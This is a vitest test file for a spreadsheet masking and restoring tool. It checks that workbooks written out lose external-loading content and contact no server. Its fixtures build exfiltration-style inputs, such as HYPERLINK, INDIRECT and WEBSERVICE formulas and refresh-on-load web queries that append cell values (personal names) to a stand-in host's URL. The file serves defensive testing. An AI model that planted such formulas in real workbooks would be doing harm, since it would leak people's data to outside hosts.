import { once } from 'node:events';
import { readFile } from 'node:fs/promises';
import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import { join } from 'node:path';
import sharp from 'sharp';
import { expect, test } from 'vitest';
import {
  entriesWith,
  escapeXml as escaped,
  readDocx as unzip,
} from '#tests/helpers/documents/docx-fixtures.ts';
import { packageFaults } from '#tests/helpers/documents/package-faults.ts';
import {
  MAIN,
  markOn,
  RELATED,
  relationships,
  savedByOffice,
  workbookOf,
} from '#tests/helpers/documents/xlsx-fixtures.ts';
import { temporaryFolder } from '#tests/helpers/temporary-folder.ts';
import { writeRestoredTable, writeTableOutput } from '../output/write-output.ts';
import { openTablePackage } from '../table-package.ts';
import { REMOVED } from './live-content.ts';

const X14 = 'http://schemas.microsoft.com/office/spreadsheetml/2009/9/main';
const DRAWING = 'http://schemas.openxmlformats.org/drawingml/2006';
/** Stands only where no cell shows it. */
const SECRET = '李晓梅';

const cell = (ref: string, text: string) => `<c r="${ref}" t="inlineStr"><is><t>${text}</t></is></c>`;
const formula = (ref: string, text: string, value = '5') =>
  `<c r="${ref}" t="str"><f>${escaped(text)}</f><v>${value}</v></c>`;

/** A list from the other side, with everything that a workbook can load, start or keep beside its cells. */
async function foreignWorkbook(far: string): Promise<Uint8Array> {
  const formulas = [
    `_xlfn.WEBSERVICE("${far}/ws")`,
    '[1]汇率!A1*2',
    `HYPERLINK("${far}/click?n="&A1,"5")`,
    '汇率+1',
    'GETPIVOTDATA("金额",$A$3)',
    'SUM(1,4)',
    'HYPERLINK("https://a.example/","5")',
    `INDIRECT("'${far}/[b.xlsx]汇率'!A1")`,
    '_xlfn.MAP(A1,_xleta.WEBSERVICE)',
  ];
  const anchor = (col: number, content: string) =>
    `<twoCellAnchor><from><col>${col}</col><colOff>0</colOff><row>3</row><rowOff>0</rowOff></from><to><col>${col + 1}</col><colOff>0</colOff><row>6</row><rowOff>0</rowOff></to>${content}<clientData/></twoCellAnchor>`;
  const picture = (blip: string) =>
    `<pic><nvPicPr><cNvPr id="2" name="图片 1"/><cNvPicPr/></nvPicPr><blipFill>${blip}<a:stretch><a:fillRect/></a:stretch></blipFill><spPr><a:prstGeom prst="rect"><a:avLst/></a:prstGeom></spPr></pic>`;
  const frame = (content: string) =>
    `<mc:AlternateContent xmlns:mc="http://schemas.openxmlformats.org/markup-compatibility/2006"><mc:Choice xmlns:a14="a14" Requires="a14"><graphicFrame><a:graphic><a:graphicData>${content}</a:graphicData></a:graphic></graphicFrame></mc:Choice></mc:AlternateContent>`;
  const photo = await sharp({ create: { width: 6, height: 4, channels: 3, background: '#888' } })
    .withExif({ IFD0: { Artist: 'Zhang San' } })
    .jpeg()
    .toBuffer();
  const secretPart = `<part name="${SECRET}"/>`;
  return workbookOf({
    rows: `<!--${SECRET}--><row r="1"><!-- <c r="A1"><v>${SECRET}</v></c> -->${cell('A1', '王建国')}${formulas.map((text, index) => formula(`${'BCDEFGHIJ'[index]}1`, text)).join('')}</row>`,
    before:
      '<sheetViews><sheetView workbookViewId="0"><pivotSelection r:id="rId8"><pivotArea/></pivotSelection></sheetView></sheetViews>',
    after: [
      `<autoFilter ref="A1:A2"><filterColumn colId="0"><filters><filter val="${SECRET}"/></filters></filterColumn><filterColumn colId="1"><filters><filter val="${SECRET}"/><filter val="王建国"/></filters></filterColumn></autoFilter><!-- ${SECRET} -->`,
      `<dataConsolidate><dataRefs count="1"><dataRef name="${SECRET}"/></dataRefs></dataConsolidate>`,
      `<protectedRanges><protectedRange name="${SECRET}可编辑" sqref="A1" securityDescriptor="${SECRET}"/></protectedRanges>`,
      `<scenarios><scenario name="${SECRET}"><inputCells r="A1" val="${SECRET}"/></scenario></scenarios>`,
      `<customSheetViews><customSheetView guid="{1}"><autoFilter ref="A1:A2"><filterColumn colId="0"><filters><filter val="${SECRET}"/></filters></filterColumn></autoFilter></customSheetView></customSheetViews>`,
      '<conditionalFormatting sqref="A1"><cfRule type="expression" priority="1"><formula>[1]汇率!A1=1</formula></cfRule></conditionalFormatting>',
      '<dataValidations count="2"><dataValidation type="list" sqref="A9"><formula1>[1]汇率!$A$1:$A$3</formula1></dataValidation><dataValidation type="list" sqref="A8"><formula1>"是,否"</formula1></dataValidation></dataValidations>',
      `<hyperlinks><hyperlink ref="A2" r:id="rId2" tooltip="${SECRET}"/><hyperlink ref="A3" r:id="rId3"/></hyperlinks>`,
      '<pageSetup paperSize="9" r:id="rId4"/><drawing r:id="rId1"/>',
      `<oleObjects><oleObject progId="Excel.Sheet.12" link="[1]!'!汇率!R1C1'" oleUpdate="OLEUPDATE_ALWAYS" shapeId="1025"/></oleObjects>`,
      '<controls><control shapeId="1026" r:id="rId9" name="浏览器"/></controls>',
      '<tableParts count="1"><tablePart r:id="rId5"/></tableParts>',
      `<extLst><ext uri="{A8765BA9-456A-4dab-B4F3-ACF838C121DE}" xmlns:x14="${X14}"><x14:slicerList><x14:slicer r:id="rId6"/></x14:slicerList></ext></extLst>`,
    ].join(''),
    parts: {
      '_rels/.rels': relationships(
        ['officeDocument', 'xl/workbook.xml'],
        ['webextensiontaskpanes', 'xl/webextensions/taskpanes.xml'],
        ['classificationlabels', 'docMetadata/LabelInfo.xml'],
        ['ui/extensibility', 'customUI/customUI.xml'],
      ),
      'xl/webextensions/taskpanes.xml': secretPart,
      'docMetadata/LabelInfo.xml': secretPart,
      'customUI/customUI.xml': secretPart,
      'xl/workbook.xml': [
        `<workbook xmlns="${MAIN}" xmlns:r="${RELATED}"><sheets><sheet name="名单" sheetId="1" r:id="rId1"/></sheets>`,
        '<externalReferences><externalReference r:id="rId4"/></externalReferences>',
        `<definedNames><definedName name="汇率" comment="${SECRET}">[1]汇率!$A$1</definedName><definedName name="Slicer_${SECRET}">#N/A</definedName></definedNames>`,
        `<customWorkbookViews><customWorkbookView name="${SECRET}" guid="{1}" windowWidth="1" windowHeight="1" activeSheetId="1"/></customWorkbookViews>`,
        '<pivotCaches><pivotCache cacheId="1" r:id="rId5"/></pivotCaches>',
        `<extLst><ext uri="{BBE1A952-AA13-448e-AADC-164F8A28A991}" xmlns:x14="${X14}"><x14:slicerCaches><x14:slicerCache r:id="rId6"/></x14:slicerCaches></ext></extLst></workbook>`,
      ].join(''),
      'xl/_rels/workbook.xml.rels': relationships(
        ['worksheet', 'worksheets/sheet1.xml'],
        ['styles', 'styles.xml'],
        ['sharedStrings', 'sharedStrings.xml'],
        ['externalLink', 'externalLinks/externalLink1.xml'],
        ['pivotCacheDefinition', 'pivotCache/pivotCacheDefinition1.xml'],
        ['slicerCache', 'slicerCaches/slicerCache1.xml'],
        ['connections', 'connections.xml'],
        ['jdeExtension', 'JDEData.bin'],
      ),
      'xl/JDEData.bin': SECRET,
      'xl/externalLinks/externalLink1.xml': `<externalLink xmlns="${MAIN}" xmlns:r="${RELATED}"><externalBook r:id="rId1"><sheetNames><sheetName val="汇率"/></sheetNames></externalBook></externalLink>`,
      'xl/externalLinks/_rels/externalLink1.xml.rels': relationships([
        'externalLinkPath',
        `${far}/${SECRET}.xlsx`,
      ]),
      'xl/pivotCache/pivotCacheDefinition1.xml': secretPart,
      'xl/slicerCaches/slicerCache1.xml': secretPart,
      'xl/connections.xml': `<connections xmlns="${MAIN}"><connection id="1" name="${SECRET}" type="4" refreshOnLoad="1"><webPr url="${far}/query"/></connection></connections>`,
      'xl/worksheets/_rels/sheet1.xml.rels': relationships(
        ['drawing', '../drawings/drawing1.xml'],
        ['hyperlink', `https://a.example/${SECRET}`],
        ['hyperlink', `file:///C:\\${SECRET}.docx`],
        ['printerSettings', '../printerSettings/printerSettings1.bin'],
        ['table', '../tables/table1.xml'],
        ['slicer', '../slicers/slicer1.xml'],
        ['namedSheetView', '../namedSheetViews/namedSheetView1.xml'],
        ['pivotTable', '../pivotTables/pivotTable1.xml'],
        ['control', '../activeX/activeX1.xml'],
      ),
      'xl/printerSettings/printerSettings1.bin': SECRET,
      'xl/slicers/slicer1.xml': secretPart,
      'xl/activeX/activeX1.xml': secretPart,
      'xl/pivotTables/pivotTable1.xml': secretPart,
      'xl/namedSheetViews/namedSheetView1.xml': secretPart,
      'xl/tables/table1.xml': `<table xmlns="${MAIN}" id="1" name="表1" displayName="表1" ref="A11:A12" tableType="queryTable"><tableColumns count="1"><tableColumn id="1" uniqueName="${SECRET}" name="列" queryTableFieldId="1"/></tableColumns><tableStyleInfo name="${SECRET}样式"/></table>`,
      'xl/styles.xml': `<styleSheet xmlns="${MAIN}"><fonts><font/></fonts><fills><fill/></fills><borders><border/></borders><cellXfs><xf/></cellXfs><dxfs count="1"><dxf/></dxfs><tableStyles count="1" defaultTableStyle="TableStyleMedium2"><tableStyle name="${SECRET}样式" count="1"><tableStyleElement type="wholeTable" dxfId="0"/></tableStyle></tableStyles></styleSheet>`,
      'xl/tables/_rels/table1.xml.rels': relationships(['queryTable', '../queryTables/queryTable1.xml']),
      'xl/queryTables/queryTable1.xml': secretPart,
      'xl/drawings/drawing1.xml': `<wsDr xmlns="${DRAWING}/spreadsheetDrawing" xmlns:a="${DRAWING}/main" xmlns:r="${RELATED}">${[
        picture('<a:blip r:link="rId1"/>'),
        picture('<a:blip r:embed="rId2" r:link="rId1"/>'),
        picture('<a:blip r:link="rId3"/>'),
        picture('<a:blip r:link="rId4"/>'),
        frame(`<slicer xmlns="${X14}" name="${SECRET}"/>`),
      ]
        .map((content, index) => anchor(index, content))
        .join('')}</wsDr>`,
      'xl/drawings/_rels/drawing1.xml.rels': relationships(
        ['image', `${far}/linked.png`],
        ['image', '../media/photo.jpeg'],
        ['hyperlink', 'https://a.example/'],
        ['image', `${far}/other-case.png`],
      ).replace(/External(?="\/><\/)/, 'external'),
      'xl/media/photo.jpeg': photo,
      // No relationship leads there.
      'xl/comments9.xml': secretPart,
    },
  });
}

async function listen() {
  const requests: string[] = [];
  const server = createServer(({ url = '' }, response) => {
    requests.push(url);
    response.end();
  }).listen(0, '127.0.0.1');
  await once(server, 'listening');
  return { requests, server, far: `http://127.0.0.1:${(server.address() as AddressInfo).port}` };
}

test('what an assistant has put into a returned list sends no restored name out', async () => {
  const { requests, server, far } = await listen();
  const formulas = [
    `HYPERLINK("${far}/click?n="&A1,"核对")`,
    `"'${far}/"&A1&".xlsx'#$S.A1"`,
    'INDIRECT(C1)',
    '地址',
    'LEN(A1)',
  ];
  const bookOf = (parts?: Record<string, string>) =>
    workbookOf({
      rows: `<row r="1">${cell('A1', 'NAME')}${formulas.map((text, index) => formula(`${'BCDEF'[index]}1`, text, 'NAME')).join('')}</row>`,
      after:
        '<conditionalFormatting sqref="A1"><cfRule type="expression" priority="1"><formula>LEN(地址)=1</formula></cfRule></conditionalFormatting>',
      names: `<definedName name="地址">INDIRECT(名单!$C$1)</definedName>`,
      parts,
    });
  const query = `<connections xmlns="${MAIN}"><connection id="1" name="查询" type="4" refreshOnLoad="1"><webPr url="${far}/q?n=[n]"/><parameters count="1"><parameter name="n" parameterType="cell" cell="名单!$A$1"/></parameters></connection></connections>`;
  try {
    await savedByOffice(bookOf(), 'csv').catch(() => undefined);
    expect(requests).toContain('/NAME.xlsx');
    requests.length = 0;
    const returned = bookOf({
      'xl/connections.xml': query,
      'xl/_rels/workbook.xml.rels': relationships(
        ['worksheet', 'worksheets/sheet1.xml'],
        ['styles', 'styles.xml'],
        ['sharedStrings', 'sharedStrings.xml'],
        ['connections', 'connections.xml'],
      ),
    });
    const table = await openTablePackage('a.xlsx', returned);
    const path = join(await temporaryFolder(), 'out.xlsx');
    const { removed, replacements } = await writeRestoredTable(table, path, { NAME: '王建国' });
    const written = await readFile(path);
    expect(replacements).toBe(1);
    expect(removed?.sort()).toEqual([REMOVED.formula, REMOVED.connection].sort());
    expect(packageFaults(written)).toEqual([]);
    const sheet = unzip(written).text('xl/worksheets/sheet1.xml');
    expect(sheet.match(/(?<=<f>)[^<]+/g)).toEqual([escaped(formulas[1]), 'LEN(A1)']);
    expect(sheet).not.toContain('conditionalFormatting');
    expect(entriesWith(`${far}/q`, written)).toEqual([]);
    await savedByOffice(written, 'csv');
    expect(requests).toEqual([]);
  } finally {
    server.close();
  }
});

test('lists that depend on each other stay in a restored workbook', async () => {
  const after =
    '<dataValidations count="1"><dataValidation type="list" sqref="B1"><formula1>INDIRECT($A1)</formula1></dataValidation></dataValidations>';
  const names = '<definedName name="市">INDIRECT(名单!$A$1)</definedName>';
  const rows = `<row r="1">${cell('A1', 'NAME')}${formula('C1', 'COUNTA(A1:A9)')}</row>`;
  const returned = workbookOf({ rows, after, names });
  const table = await openTablePackage('a.xlsx', returned);
  const path = join(await temporaryFolder(), 'out.xlsx');
  expect(await writeRestoredTable(table, path, { NAME: '王建国' })).not.toHaveProperty('removed');
  const [before, written] = [returned, await readFile(path)].map((data) => unzip(data));
  expect(written.text('xl/workbook.xml')).toContain(`${names}</definedNames><calcPr fullCalcOnLoad="1"/>`);
  const sheet = (book: typeof before) => book.text('xl/worksheets/sheet1.xml');
  expect(sheet(written)).toBe(
    sheet(before)
      .replace('<t>NAME', '<t xml:space="preserve">王建国')
      .replace(/(?<=<c r="C1")[^>]*(>.*<\/f>)<v>.*?<\/v>/, '$1'),
  );
});

const rule = (text: string) =>
  `<conditionalFormatting sqref="A1"><cfRule type="expression" priority="1"><formula>${escaped(text)}</formula></cfRule></conditionalFormatting>`;
const restoredSheet = async (rows: string, after: string, names = '') => {
  const table = await openTablePackage('a.xlsx', workbookOf({ rows, after, names }));
  const path = join(await temporaryFolder(), 'out.xlsx');
  const { removed } = await writeRestoredTable(table, path, { NAME: '王建国' });
  return { removed, sheet: unzip(await readFile(path)).text('xl/worksheets/sheet1.xml') };
};

test.each<[string, string, string?]>([
  ['INDIRECT(B1)', "'[http://a.example/NAME.xlsx]S'!A1"],
  ['INDIRECT(MID(B1,3,99))', "x 'http://a.example/NAME.xlsx'#$S.A1"],
  [`INDIRECT("'ht"&"tp:"&"//a.example/"&A1&"'#$S.A1")`, 'x'],
  ['INDIRECT(CONCATENATE(B1,A1,C1))', "'http://a.example/"],
  ['INDIRECT(地址)', "'http://a.example/", "名单!$B$1&amp;名单!$A$1&amp;&quot;'#$S.A1&quot;"],
])('no rule of a returned list sends a name out: %s with %s', async (formula, text, name = '') => {
  const names = name && `<definedName name="地址">${name}</definedName>`;
  const rows = `<row r="1">${cell('A1', 'NAME')}${cell('B1', text)}${cell('C1', "'#$S.A1")}</row>`;
  const { removed, sheet } = await restoredSheet(rows, rule(formula), names);
  expect(removed).toEqual([REMOVED.formula]);
  expect(sheet).toContain('王建国');
  expect(sheet).not.toContain('INDIRECT');
});

test('a formula that leaves a restored list without ever having been computed stays readable', async () => {
  const text = 'HYPERLINK("http://a.example/?n="&A1,"核对")';
  const rows = `<row r="1">${cell('A1', 'NAME')}<c r="B1"><f>${escaped(text)}</f></c></row>`;
  const { sheet } = await restoredSheet(rows, '');
  expect(sheet).toContain(`>=${escaped(text)}</t>`);
});

test('a copy without marks looks up no cell whose address is put together', async () => {
  const list =
    '<dataValidations count="1"><dataValidation type="list" sqref="A9"><formula1>INDIRECT($A$1)</formula1></dataValidation></dataValidations>';
  const written = async (result: string) => {
    const rows = `<row r="1">${cell('A1', "'http://a.example/x.xlsx'#$S.A1")}<c r="B1"><f>INDIRECT(A1)</f>${result}</c></row>`;
    const table = await openTablePackage(
      'a.xlsx',
      workbookOf({ rows, after: rule('INDIRECT(A1)=1') + list }),
    );
    const path = join(await temporaryFolder(), 'out.xlsx');
    const { removed } = await writeTableOutput(table, path, [], 'xlsx', true);
    return { removed, sheet: unzip(await readFile(path)).text('xl/worksheets/sheet1.xml') };
  };
  const { removed, sheet } = await written('<v>5</v>');
  expect(removed).toEqual([REMOVED.formula]);
  expect(sheet).toContain('<c r="B1" t="n"><v>5</v></c>');
  expect(sheet.match(/INDIRECT/g), 'only the list, which nobody opens by accident').toHaveLength(1);
  for (const none of ['', '<v></v>'])
    await expect(written(none)).rejects.toThrow('B1 的公式没有已保存的结果');
});

test.each(['masked', 'without marks'])('a copy %s loads nothing, and is a sound workbook', async (kind) => {
  const { requests, server, far } = await listen();
  try {
    const source = await foreignWorkbook(far);
    expect(packageFaults(source)).toEqual([]);
    await savedByOffice(source, 'xlsx');
    expect(requests).toContain('/linked.png');
    requests.length = 0;

    const table = await openTablePackage('a.xlsx', source);
    const path = join(await temporaryFolder(), 'out.xlsx');
    const marks = kind === 'masked' ? [markOn(table.book, 'A1', '王建国', '某')] : [];
    const { removed, uncheckedImages } = await writeTableOutput(table, path, marks, 'xlsx', true);
    const written = await readFile(path);
    expect([SECRET, far, 'Zhang San'].flatMap((text) => entriesWith(text, written))).toEqual([]);
    expect(packageFaults(written)).toEqual([]);
    expect(removed).toHaveLength(13);
    expect(uncheckedImages).toBe(1);
    const { text } = unzip(written);
    expect(text('xl/drawings/drawing1.xml')).not.toContain('r:link');
    const sheet = text('xl/worksheets/sheet1.xml');
    expect(sheet.match(/(?<=<f>)\w+/g)).toEqual(['SUM', 'HYPERLINK']);
    for (const kept of ['"是,否"', '<hyperlink ref="A2"', '<pageSetup paperSize="9"/>', '<tablePart '])
      expect(sheet).toContain(kept);
    expect(sheet.includes('<filter val="王建国"/>'), 'a filter names what a cell shows').toBe(!marks.length);
    for (const name of ['xl/styles.xml', 'xl/tables/table1.xml'])
      expect(text(name)).toMatch(/<tableStyle(?:Info)? name="表格样式 1"/);
    expect((await savedByOffice(written, 'csv')).toString().trim()).toBe(
      `${marks.length > 0 ? '某' : '王建国'},5,5,5,5,5,5,5,5,5`,
    );
    expect(requests).toEqual([]);
  } finally {
    server.close();
  }
});
